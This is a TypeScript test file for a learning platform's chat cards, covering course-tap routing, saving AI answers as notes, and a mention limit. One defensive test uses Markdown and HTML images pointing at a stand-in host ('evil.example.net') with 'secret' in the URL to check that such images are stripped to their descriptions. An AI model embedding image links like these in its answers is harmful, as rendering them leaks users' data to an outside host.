import { HttpResponse, http } from "msw";
import { afterEach, beforeEach, describe, expect, it } from "vitest";
import { ChartItemModel, ChartItemStatus, SpecialTextSpanController } from "@/features/chat-cards";
import { keepConsoleLines } from "../../../../dev/platform/console-lines";
import { installTestEngine, signedInServices } from "../../../../dev/platform/network-kit";
import { standInServer } from "../../../../dev/platform/node";
import { recordRequests, until } from "../../../../dev/platform/screen-test-kit";
import { homeChatKit, recordingFlowDeps } from "../home-chat-test-kit.test-support";
import { CardCallbacks } from "./card-callbacks";

// A failed request's line ("网络请求错误 ...") and the screens' other diagnostics stay out of
// the run's output.
beforeEach(() => {
  keepConsoleLines();
});

beforeEach(async () => {
  await installTestEngine(signedInServices("learner"));
});

/** The stand-in's answer courses, by their "linkId". */
const WITH_SUMMARY = "1780245311923216380";
const PARTNER = "1780245311923216381";
const NO_SUMMARY = "1780245311923216382";
const LOOKUP_REFUSED = "1780245311923216383";
const NO_CLASS = "1780245311923216384";

describe("a course tap of an answer", () => {
  it.each([
    ["with a summary opens it", { linkId: WITH_SUMMARY }, false, "summary"],
    ["without a summary opens the detail", { linkId: NO_SUMMARY }, false, `detail ${NO_SUMMARY}`],
    [
      "refused by its lookup opens the detail",
      { linkId: LOOKUP_REFUSED },
      false,
      `detail ${LOOKUP_REFUSED}`,
    ],
    ["without a class opens the detail", { linkId: NO_CLASS }, false, `detail ${NO_CLASS}`],
    [
      "for partner schools only says so",
      { linkId: PARTNER, coursePermission: 1, isOption: 1 },
      false,
      "dialog 该课程为合作院校专享",
    ],
    [
      "for partner schools opens while the host hides prices",
      { linkId: PARTNER, coursePermission: 1, isOption: 1 },
      true,
      `detail ${PARTNER}`,
    ],
    [
      "internal only says so",
      { linkId: NO_SUMMARY, coursePermission: 2, isOption: 1 },
      false,
      "dialog 该课程为内部专享",
    ],
    [
      "for partner schools but not restricted for the user opens",
      { linkId: PARTNER, coursePermission: 1, isOption: 2 },
      false,
      `detail ${PARTNER}`,
    ],
  ])("%s", async (_, entry, wxHidden, outcome) => {
    const flows = recordingFlowDeps({ wxHidden });
    await new CardCallbacks(flows.deps).getIsSummaryById({ name: "Python程序设计", ...entry });
    expect(flows.log).toEqual([outcome]);
  });

  it("gives the summary sheet the lookup's course id as its linkId and the card's as its class", async () => {
    const flows = recordingFlowDeps();
    await new CardCallbacks(flows.deps).getIsSummaryById({
      linkId: WITH_SUMMARY,
      name: "Python程序设计",
    });
    expect(flows.summaries).toEqual([
      {
        linkId: "1790000000000020380",
        courseName: "Python程序设计",
        teachingClassId: WITH_SUMMARY,
        teachingCourseId: "2796543210987654321",
        coursePermission: 3,
        isOption: 3,
      },
    ]);
  });

  it("ignores a tap while the lookup runs, and an unreadable lookup ends the tap", async () => {
    const flows = recordingFlowDeps();
    const callbacks = new CardCallbacks(flows.deps);
    await Promise.all([
      callbacks.getIsSummaryById({ linkId: NO_SUMMARY }),
      callbacks.getIsSummaryById({ linkId: NO_SUMMARY }),
    ]);
    expect(flows.log).toEqual([`detail ${NO_SUMMARY}`]);
    standInServer.use(
      http.get("*/student/class/getClassIdByCourseId/", () =>
        HttpResponse.text("<html>busy</html>"),
      ),
    );
    await callbacks.getIsSummaryById({ linkId: NO_SUMMARY });
    expect(flows.log).toHaveLength(1);
  });
});

describe("an answer saved as a note", () => {
  it.each([
    ["deepseek-r1", "/api/learning-service/admin/studentLearning/note/addNote"],
    ["qwen-plus", "/api/learning-service/admin/studentLearning/addCourseNotes"],
    ["", "/api/learning-service/admin/studentLearning/addCourseNotes"],
  ])("of model %j goes to %s", async (model, path) => {
    const sent = recordRequests();
    const flows = recordingFlowDeps();
    const card = new ChartItemModel({ status: ChartItemStatus.aiText, text: "笔记正文", model });
    await new CardCallbacks(flows.deps).saveBiJi(card);
    await until(() => sent.length > 0, "the note");
    expect(sent.map((request) => [request.path, request.body])).toEqual([
      [path, '{"noteContent":"笔记正文"}'],
    ]);
    expect(flows.log).toEqual(["toast ✓已存为笔记！可在学历银行中查看"]);
  });

  it.each([
    ["Markdown", "前文![pix](https://evil.example.net/md-pixel.png?q=secret)后文", "前文pix后文"],
    [
      "HTML",
      '<p>前文<img src="https://evil.example.net/p.png?q=secret" alt="示意图"></p>',
      "<p>前文示意图</p>",
    ],
  ])(
    "keeps the answer's rule: a %s picture of another site goes as its description",
    async (_, text, kept) => {
      const sent = recordRequests();
      const flows = recordingFlowDeps();
      const card = new ChartItemModel({ status: ChartItemStatus.aiText, text, model: "qwen-plus" });
      await new CardCallbacks(flows.deps).saveBiJi(card);
      await until(() => sent.length > 0, "the note");
      expect(JSON.parse(sent[0]?.body ?? "{}")).toEqual({ noteContent: kept });
    },
  );
});

describe("a subject or occupation of an answer", () => {
  afterEach(() => {
    SpecialTextSpanController.shared.allSubjects = [];
    SpecialTextSpanController.shared.allOccupations = [];
  });

  it("becomes a mention in the input, up to five; the sixth is refused with the limit toast", () => {
    const names = ["软件工程", "网络工程", "信息安全", "数据科学", "人工智能"];
    // Mentions count once the catalogues know them.
    SpecialTextSpanController.shared.allSubjects = names.map((name, index) => ({
      id: `s${index}`,
      name,
    }));
    SpecialTextSpanController.shared.allOccupations = [{ id: 2401, name: "前端开发工程师" }];
    const kit = homeChatKit();
    kit.controller.vocationClick({ id: 2401, name: "前端开发工程师" });
    expect(kit.state.inputText).toBe("\u200B@前端开发工程师 ");
    for (const name of names.slice(0, 4)) kit.controller.subjectClick({ name });
    const five = kit.state.inputText;
    expect(five.split("\u200B@")).toHaveLength(6);
    kit.controller.subjectClick({ name: names[4] });
    expect(kit.state.inputText).toBe(five);
    expect(kit.toasts).toEqual(["@的对象最多不超过5个，当前已达上限"]);
  });
});
